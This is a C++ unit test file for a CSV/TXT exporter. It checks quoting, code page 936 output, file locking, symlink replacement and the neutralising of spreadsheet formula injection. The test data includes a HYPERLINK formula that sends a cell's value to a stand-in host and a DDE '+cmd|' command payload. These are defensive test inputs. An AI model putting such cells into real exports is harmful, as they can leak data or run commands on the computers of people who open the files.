// The one CSV/TXT writer: quoting only where a cell would shift the columns,
// code page 936 bytes, "\r\n" ends, replacing and locking the file.
#include <gtest/gtest.h>

#include <sys/file.h>
#include <fcntl.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <iterator>

#include "shell/export/TextExport.h"
#include "tests/platform/office/TempDir.h"
#include "win/CodePage.h"

namespace {

std::string ReadExport(const std::string& path) {
    std::ifstream f(path, std::ios::binary);
    return std::string((std::istreambuf_iterator<char>(f)), std::istreambuf_iterator<char>());
}

TEST(TextExport, QuotesOnlyCellsThatWouldShiftTheColumns) {
    struct Case {
        std::vector<std::wstring> cells;
        std::string line;
    } cases[] = {
        {{L"1", L"Bus-101", L"2020-01-01 00:00:00 "}, "1,Bus-101,2020-01-01 00:00:00 \r\n"},
        {{L"a,b", L"c"}, "\"a,b\",c\r\n"},
        {{L"say \"hi\""}, "\"say \"\"hi\"\"\"\r\n"},
        {{L"two\nlines", L"cr\rhere"}, "\"two\nlines\",\"cr\rhere\"\r\n"},
        {{L"", L""}, ",\r\n"},
        {{}, "\r\n"},
        {{L"沪A-1007", L"北京"}, win::Utf8ToCp936("沪A-1007,北京") + "\r\n"},
    };
    for (const auto& c : cases) EXPECT_EQ(TextExportLine(c.cells), c.line);
}

// Vehicle names, alarm texts and addresses come from the platform: none may
// open as a formula in a spreadsheet, while numbers stay numbers.
TEST(TextExport, TextsThatWouldOpenAsFormulasStartWithAnApostrophe) {
    struct Case {
        std::wstring cell;
        std::string written;
    } cases[] = {
        {L"=HYPERLINK(\"http://x.test/?\"&A1,\"Bus\")", "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"Bus\"\")\""},
        {L"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {L"@SUM(1+1)", "'@SUM(1+1)"},
        {L"-2+3", "'-2+3"},
        {L"-", "'-"},
        {L"\tlead", "'\tlead"},
        {L"\r=1", "\"'\r=1\""},
        {L"-12", "-12"},
        {L"+3.5", "+3.5"},
        {L"-0.25e-3", "-0.25e-3"},
        {L"-1e", "'-1e"},
        {L"Bus=1", "Bus=1"},
        {L"12 km/h", "12 km/h"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(TextExportLine({L"1", c.cell}), "1," + c.written + "\r\n") << win::WideToUtf8(c.cell);
}

TEST(TextExport, ReplacesTheFileAndRefusesOneThatIsLocked) {
    TempDir dir;
    const std::string path = dir.File("out.csv");
    { std::ofstream(path) << "old content that is longer than the new one"; }
    {
        TextExportFile file(win::Utf8ToWide(path));
        ASSERT_TRUE(file.IsOpen());
        EXPECT_TRUE(file.WriteRow({L"h1", L"h2"}));
        EXPECT_TRUE(file.WriteBytes(TextExportLine({L"1", L"x,y"})));

        // A second writer while the first holds the file: refused, and the
        // first one's bytes stay.
        TextExportFile other(win::Utf8ToWide(path));
        EXPECT_FALSE(other.IsOpen());
        EXPECT_FALSE(other.WriteRow({L"lost"}));
        EXPECT_FALSE(other.Close());
        EXPECT_TRUE(file.Close());
        EXPECT_FALSE(file.WriteRow({L"after close"}));
    }
    EXPECT_EQ(ReadExport(path), "h1,h2\r\n1,\"x,y\"\r\n");

    TextExportFile missing(win::Utf8ToWide(dir.File("no/such/folder/out.txt")));
    EXPECT_FALSE(missing.IsOpen());

    // A link at the chosen name is replaced by the export, never written through.
    const std::string victim = dir.File("victim.txt"), link = dir.File("link.csv");
    { std::ofstream(victim) << "keep"; }
    std::filesystem::create_symlink(victim, link);
    TextExportFile linked(win::Utf8ToWide(link));
    ASSERT_TRUE(linked.IsOpen());
    EXPECT_TRUE(linked.WriteRow({L"a"}));
    EXPECT_TRUE(linked.Close());
    EXPECT_EQ(ReadExport(victim), "keep");
    EXPECT_FALSE(std::filesystem::is_symlink(link));
    EXPECT_EQ(ReadExport(link), "a\r\n");
}

}  // namespace
